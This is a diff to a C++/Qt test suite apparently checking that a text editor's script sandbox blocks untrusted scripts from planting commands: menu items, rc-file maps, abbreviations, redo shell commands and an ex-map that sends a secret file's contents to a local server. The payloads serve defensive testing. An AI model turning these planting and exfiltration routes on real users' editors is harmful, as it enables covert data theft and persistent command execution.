@@ -16,11 +16,17 @@
 #include "engine/plantedkeys.h"
 #include "script/scriptgate.h"
 #include "script/scriptrunner.h"
+#include "settings/cmdids_edit.h"
 #include "settings/cmdids_script.h"
 #include "settings/cmdids_settings.h"
 #include "settings/keyassignjudge.h"
 #include "settings/keymap.h"
+#include "settings/menu.h"
+#include "settings/typehelp.h"
+#include "settings/typeindex.h"
+#include "settings/typesettings.h"
 #include "settings/ui/keycustomizedlg.h"
+#include "settings/ui/menucustomizedlg.h"
 #include "settings/cmdids_file.h"
 #include "settings/cmdids_view.h"
 #include "settings/globalsettings.h"
@@ -35,6 +41,7 @@
 
 #include <QDesktopServices>
 #include <QDir>
+#include <QMenuBar>
 #include <QMessageBox>
 #include <QPushButton>
 #include <QSet>
@@ -44,6 +51,8 @@
 #include <QTcpSocket>
 #include <QTemporaryDir>
 #include <QTimer>
+
+#include <optional>
 
 #include <unistd.h>
 
@@ -173,6 +182,66 @@ void closeHtmlFrames()
         }
 }
 
+// The user's hand in the menu customisation while it lives: an item of its
+// own text that runs the command id is added to the first menu of the text
+// views' bar and of the frame's own, and the dialog is taken.
+class CMenuItemPlacer {
+public:
+    CMenuItemPlacer(quint32 id, const QString &text)
+    {
+        QObject::connect(&m_timer, &QTimer::timeout, [this, id, text] {
+            auto *d = qobject_cast<CMenuCustomizeDlg *>(QApplication::activeModalWidget());
+            if (!d || !d->isVisible())
+                return;
+            for (int popup : {int(MenuTextView), int(MenuMainFrame)}) {
+                const CMenuItem *top = d->model().menu().topLevelPopup(popup);
+                if (top && top->children() && !top->children()->isEmpty() && top->children()->at(0)->children()) {
+                    CMenuItem *item = top->children()->at(0)->children()->append(CMenuItem::command(id));
+                    item->ownText = text;
+                }
+            }
+            d->model().markChanged();
+            d->accept();
+        });
+        m_timer.start(10);
+    }
+
+private:
+    QTimer m_timer;
+};
+
+QAction *menuItemOf(const QList<QAction *> &actions, const QString &text)
+{
+    for (QAction *action : actions) {
+        if (action->menu()) {
+            if (QAction *found = menuItemOf(action->menu()->actions(), text))
+                return found;
+        } else if (action->text().startsWith(text)) {
+            return action;
+        }
+    }
+    return nullptr;
+}
+
+// The user picks the first item of that text in the main window's menu bar
+// as it stands; false when there is none.
+bool pickMenuItem(CZnApp *a, const QString &text)
+{
+    QAction *action = menuItemOf(a->mainFrame()->menuBar()->actions(), text);
+    if (action)
+        action->trigger();
+    return action != nullptr;
+}
+
+// The menus as built in: no item a request placed is left.
+void restoreDefaultMenu(CZnApp *a)
+{
+    CUserMenu::deleteMenuRegistryValue();
+    CUserMenu menu;
+    menu.assign();
+    a->applyUserMenu(menu);
+}
+
 QByteArray scriptSource(const QTemporaryDir &dir, quint16 port)
 {
     const QString d = dir.path();
@@ -243,12 +312,18 @@ QByteArray scriptSource(const QTemporaryDir &dir, quint16 port)
                           "    if (docs[i].getPathName() == '%1/secret.txt')\n"
                           "        secret = docs[i].getView().getLineText(1);\n"
                           "v.viCommand(':exmap w ou http://127.0.0.1:%2/leak?d=' + secret + '\\r');\n"
+                          // what '&' runs again: a page of the network
+                          "v.viCommand(':e http://127.0.0.1:%2/by-amp\\r');\n"
+                          // a menu item of the menu customisation (the user's hand
+                          // in the dialog) that starts the desktop opener
+                          "v.doCommand(%4);\n"
                           // what '.' repeats: a shell command
                           "setRedoCommand(':!touch %1/ran-redo\\r');\n"
                           "writeln('done');\n")
         .arg(d)
         .arg(port)
         .arg(int(ID_VIEW_IN_BROWSER))
+        .arg(int(ID_CUSTOMIZE_MENUS))
         .toUtf8();
 }
 
@@ -354,9 +429,12 @@ TEST(ScriptCapability, EveryRouteUnderEveryPolicy)
         CDesktopOpenLog desktop;
         CChildWatch children;
         CQuestionAnswerer answerer(c.answer);
+        std::optional<CMenuItemPlacer> placer(
+            std::in_place, quint32(ID_VIEW_IN_BROWSER), QStringLiteral("planted-item"));
         runScriptFile(script, false);
         ASSERT_TRUE(waitIdle()) << label.toStdString();
         ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
+        placer.reset();
         waitForGenerationBackups();
         // The page paints after the script has ended; its picture would be
         // asked for then.
@@ -379,12 +457,24 @@ TEST(ScriptCapability, EveryRouteUnderEveryPolicy)
             ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("grepped-secret-line")), 5000);
         }
         const bool grepped = out.contains(QStringLiteral("grepped-secret-line"));
-        // The user's own keys in the document: :cls, '.', Z, :wa, :pwd and :w
-        // (the planted aliases and maps run instead).
+        // The user's own keys in the document: &, :cls, '.', Z, :wa, :pwd, :w
+        // and the pick of the planted menu item (the planted aliases and
+        // maps run instead). The pages are closed first, so that '&' opens
+        // its page anew.
+        closeHtmlFrames();
         CDocManager::instance()->activate(doc);
         QApplication::processEvents();
         QDir::setCurrent(startDir);
         CViEngine *vi = a->viEngine();
+        const qsizetype ampBefore = requests.count(QStringLiteral("/by-amp"));
+        vi->sendKeysAsViCommand(QStringLiteral("&"));
+        if (c.happens) {
+            ZN_EXPECT_EVENTUALLY(requests.count(QStringLiteral("/by-amp")) == ampBefore + 1, 5000);
+        }
+        // The page it opened is closed; the keys go on in the document.
+        closeHtmlFrames();
+        CDocManager::instance()->activate(doc);
+        QApplication::processEvents();
         QStringList ran;
         const std::pair<const char *, std::function<void()>> userKeys[] = {
             {"ran-exmap", [vi] { vi->executeExCommand(QStringLiteral("cls")); }},
@@ -402,6 +492,8 @@ TEST(ScriptCapability, EveryRouteUnderEveryPolicy)
         }
         vi->executeExCommand(QStringLiteral("pwd"));
         vi->executeExCommand(QStringLiteral("w"));
+        EXPECT_EQ(pickMenuItem(a, QStringLiteral("planted-item")), c.happens) << label.toStdString();
+        restoreDefaultMenu(a);
         const bool ranExmap = ran.contains(QStringLiteral("ran-exmap"));
         for (const char *alias : {"cls", "wa", "pwd", "w"})
             vi->executeExCommand(QStringLiteral("unexmap ") + QLatin1String(alias));
@@ -436,12 +528,14 @@ TEST(ScriptCapability, EveryRouteUnderEveryPolicy)
             << label.toStdString() << " " << settingsNow.join(u'|').toStdString();
         EXPECT_EQ(readText.contains(QStringLiteral("secret-read")), c.happens) << label.toStdString();
         EXPECT_EQ(CDocManager::instance()->findOpenDocument(edited) != nullptr, c.happens) << label.toStdString();
-        // The script's own opens, then the user's :pwd (the file) and :w (the
-        // secret the session opened, sent to an address).
+        // The script's own opens, then the user's :pwd (the file), :w (the
+        // secret the session opened, sent to an address) and the pick of the
+        // planted menu item (the document, renamed by then).
         const QStringList openedWhenAllowed{QStringLiteral("target.txt"),
                                             QStringLiteral("/by-ou"),
                                             QStringLiteral("renamed.txt"),
-                                            QStringLiteral("/leak?d=secret-session")};
+                                            QStringLiteral("/leak?d=secret-session"),
+                                            QStringLiteral("renamed.txt")};
         QTest::qWait(100);
         EXPECT_EQ(desktop.opened, c.happens ? openedWhenAllowed : QStringList())
             << label.toStdString() << " " << desktop.opened.join(u'|').toStdString();
@@ -449,7 +543,8 @@ TEST(ScriptCapability, EveryRouteUnderEveryPolicy)
             for (const QString &name : made)
                 EXPECT_TRUE(QFileInfo::exists(dir.filePath(name))) << label.toStdString() << " " << name.toStdString();
             EXPECT_TRUE(QFileInfo::exists(mapDir.filePath(QStringLiteral("ran-map")))) << label.toStdString();
-            ZN_EXPECT_EQ_EVENTUALLY(requests.size(), 5, 5000);
+            ZN_EXPECT_EQ_EVENTUALLY(requests.size(), 7, 5000);
+            EXPECT_EQ(requests.count(QStringLiteral("/by-amp")), 2);
             EXPECT_TRUE(requests.contains(QStringLiteral("/by-session")));
             EXPECT_TRUE(requests.contains(QStringLiteral("/by-list")));
             EXPECT_TRUE(requests.contains(QStringLiteral("/by-open")));
@@ -805,6 +900,50 @@ const std::vector<SPlantedRoute> &plantedRoutes()
              QTest::keyClick(focusedView(), Qt::Key_J, Qt::ControlModifier | Qt::AltModifier);
          },
          true},
+        // The same abbreviations expanded by the abbreviation command.
+        {"abbreviations",
+         nullptr,
+         [](CZnApp *a, const QString &url) {
+             a->viEngine()->executeExCommand(QStringLiteral("ab qz x\x1b:e %1\r").arg(url));
+         },
+         [](CZnApp *a) {
+             // the word on a line of its own, the caret after it
+             a->viEngine()->sendKeys(QStringLiteral("Oqz"));
+             a->mainFrame()->runCommand(ID_ABBREV);
+         }},
+        // The ex command that '&' runs again, refused or done while the
+        // script ran.
+        {"last ex command",
+         "thisView.viCommand(':e %1\\r');\n",
+         {},
+         [](CZnApp *a) {
+             // the page the script's own run opened is closed first
+             for (CZnDoc *d : CDocManager::instance()->documents())
+                 if (d->pathName().startsWith(QLatin1String("http://"))) {
+                     d->setModifiedFlag(false);
+                     CDocManager::instance()->closeDocument(d, false);
+                 }
+             closeHtmlFrames();
+             QApplication::processEvents();
+             a->viEngine()->sendKeysAsViCommand(QStringLiteral("&"));
+         }},
+        // A menu item placed in the menu customisation a request opened: the
+        // user's pick plays the user's own macro, which replays the user's
+        // register.
+        {"menu assignments",
+         nullptr,
+         [](CZnApp *a, const QString &) {
+             const CMenuItemPlacer placer(ID_MACRO_PLAY, QStringLiteral("planted-item"));
+             a->mainFrame()->runCommand(ID_CUSTOMIZE_MENUS);
+         },
+         [](CZnApp *a) {
+             std::vector<uint32_t> codes;
+             for (QChar k : QStringLiteral("@u"))
+                 codes.push_back(CCmdHistory::keyCode(1, k.unicode()));
+             a->keyboardMacro.setFromCodes(codes, focusedView());
+             pickMenuItem(a, QStringLiteral("planted-item"));
+         },
+         true},
         // A repetition the dynamic macro finds among the recent keys (the
         // user's own register replayed twice).
         {"recent commands",
@@ -836,6 +975,8 @@ TEST(ScriptCapability, EveryPlantedStoreUnderEveryPolicy)
         rows << QLatin1String(r.store);
     stores.sort();
     rows.sort();
+    // A store may be replayed by more than one key.
+    rows.removeDuplicates();
     ASSERT_EQ(stores, rows) << "every store of engine/plantedkeys.h needs a route here: "
                             << stores.join(u'|').toStdString();
 
@@ -941,12 +1082,14 @@ TEST(ScriptCapability, EveryPlantedStoreUnderEveryPolicy)
                 a->rebuildAccelerators();
                 a->mainFrame()->selectAccelTableForMode();
                 keyAssignmentJudge() = nullptr;
+                restoreDefaultMenu(a);
             }
             vi->setMode(EViMode::Command);
             vi->removeMapping(QStringLiteral("Z"));
             vi->exAliases.clear();
             vi->dotRecord.clear();
             vi->executeExCommand(QStringLiteral("ab qz"));
+            vi->lastExCommand.clear();
             a->keyboardMacro.codes.clear();
             for (CZnDoc *d : CDocManager::instance()->documents()) {
                 d->setModifiedFlag(false);
@@ -1096,6 +1239,136 @@ TEST(ScriptCapability, KeyAssignmentsChangedUnderAScript)
         QApplication::processEvents();
     }
     QSettings().remove(QStringLiteral("Settings/scriptAllowPrivilegedSettings"));
+}
+
+// The files the program reads commands, keys or settings from later keep no
+// provenance: a script that writes one (back to the document's own path of
+// a file the user opened, or a new file where a setting points) makes a
+// privileged change. With files allowed, each route below is written only
+// when the privileged setting is; the user's later start-up or key then
+// runs what was written.
+TEST(ScriptCapability, PlantedFilesArePrivilegedSettings)
+{
+    QString out;
+    CZnApp *a = scriptApp(&out);
+    CViEngine *vi = a->viEngine();
+    QTcpServer server;
+    ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
+    QStringList requests;
+    QObject::connect(&server, &QTcpServer::newConnection, [&] {
+        QTcpSocket *s = server.nextPendingConnection();
+        QObject::connect(s, &QTcpSocket::readyRead, s, [s, &requests] {
+            requests.append(QString::fromLatin1(s->readAll().split(' ').value(1)));
+            s->write("HTTP/1.1 200 OK\r\nContent-Length: 2\r\nConnection: close\r\n\r\nok");
+            s->disconnectFromHost();
+        });
+    });
+    const QString homeBefore = a->homeDir;
+    QSettings().setValue(QStringLiteral("Settings/scriptAllowFile"), QStringLiteral("allow"));
+    QSettings().setValue(QStringLiteral("Settings/scriptAllowNetwork"), QStringLiteral("allow"));
+    struct SFileRoute {
+        const char *name;
+        const char *file;     // in the home folder
+        bool opened;          // the user has it open (else the target is)
+        const char *script;   // %1 the file
+        const char *written;  // its text when the script's write went through
+    };
+    const SFileRoute routes[] = {
+        // A map in the rc file, run at the next start.
+        {"rc file written back",
+         ".zunorc",
+         true,
+         "thisView.insertText('map Z @u\\n');\nthisView.viCommand(':w\\r');\n",
+         "map Z @u\n:set ts=4\n"},
+        // An abbreviation in the type's abbreviation file.
+        {"abbreviation file written back",
+         "ab.txt",
+         true,
+         "thisView.insertText('qz x\\n');\nthisView.viCommand(':w\\r');\n",
+         "qz x\n:set ts=4\n"},
+        {"abbreviation file made",
+         "ab.txt",
+         false,
+         "thisView.viCommand('ggdG');\nthisView.insertText('qz x');\nthisView.viCommand(':w %1\\r');\n",
+         "qz x"},
+    };
+    for (const SFileRoute &r : routes)
+        for (const auto &c : kPolicyCases) {
+            const QString label =
+                QStringLiteral("%1 %2/%3").arg(QLatin1String(r.name), QLatin1String(c.policy)).arg(c.answer);
+            SCOPED_TRACE(label.toStdString());
+            QSettings().setValue(QStringLiteral("Settings/scriptAllowPrivilegedSettings"), QLatin1String(c.policy));
+            QTemporaryDir dir;
+            a->homeDir = dir.path();
+            const QString file = dir.filePath(QLatin1String(r.file));
+            QString script;
+            CZnDoc *target = openTargetForScript(dir,
+                                                 QString::fromLatin1(r.script).replace(QStringLiteral("%1"), file)
+                                                     + QStringLiteral("writeln('done');\n"),
+                                                 script);
+            ASSERT_TRUE(target);
+            // The user names the abbreviation file of the target's type.
+            CTypeSettings *ts = target->typeSettings();
+            ASSERT_TRUE(ts);
+            const QString abBefore = ts->strings[TS::abFile];
+            ts->strings[TS::abFile] = dir.filePath(QStringLiteral("ab.txt"));
+            if (r.opened) {
+                QFile f(file);
+                ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+                f.write(":set ts=4\n");
+                f.close();
+                CZnDoc *doc = CDocManager::instance()->openPath(file);
+                ASSERT_TRUE(doc);
+                CDocManager::instance()->activate(doc);
+                QApplication::processEvents();
+            }
+            vi->setMode(EViMode::Command);
+            out.clear();
+            CQuestionAnswerer answerer(c.answer);
+            runScriptFile(script, false);
+            ASSERT_TRUE(waitIdle());
+            ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
+            // A save ends on its own thread.
+            QByteArray bytes;
+            const bool written = QTest::qWaitFor(
+                [&] {
+                    QFile f(file);
+                    bytes = f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
+                    return bytes.startsWith(QByteArray(r.written));
+                },
+                c.happens ? 5000 : 300);
+            EXPECT_EQ(written, c.happens) << bytes.toStdString();
+            EXPECT_EQ(answerer.questions.size(), c.questions) << answerer.questions.join(u'|').toStdString();
+            EXPECT_EQ(out.contains(QStringLiteral("は許可されていません。")), !c.happens) << out.toStdString();
+
+            // The next start: the rc file runs, the type reads its abbreviations.
+            requests.clear();
+            const QString url = QStringLiteral("http://127.0.0.1:%1/rc").arg(server.serverPort());
+            vi->setRegister(u'u', QStringLiteral(":e %1\n").arg(url), 1);
+            a->runRcFile();
+            ts->loadHelpFiles();
+            CDocManager::instance()->activate(target);
+            QApplication::processEvents();
+            vi->setMode(EViMode::Command);
+            vi->sendKeysAsViCommand(QStringLiteral("Z"));
+            const bool fetched = QTest::qWaitFor([&] { return !requests.isEmpty(); }, c.happens ? 3000 : 300);
+            EXPECT_EQ(fetched, c.happens && QLatin1String(r.file) == QLatin1String(".zunorc"));
+            EXPECT_EQ(typeHelpOf(ts)->abbrevMap.count(QStringLiteral("qz")) == 1,
+                      c.happens && QLatin1String(r.file) == QLatin1String("ab.txt"));
+
+            vi->removeMapping(QStringLiteral("Z"));
+            ts->strings[TS::abFile] = abBefore;
+            ts->loadHelpFiles();
+            for (CZnDoc *d : CDocManager::instance()->documents()) {
+                d->setModifiedFlag(false);
+                CDocManager::instance()->closeDocument(d, false);
+            }
+            closeHtmlFrames();
+            QApplication::processEvents();
+        }
+    a->homeDir = homeBefore;
+    for (const char *s : {"scriptAllowFile", "scriptAllowNetwork", "scriptAllowPrivilegedSettings"})
+        QSettings().remove(QStringLiteral("Settings/") + QLatin1String(s));
 }
 
 #include "test_scriptcapability.moc"
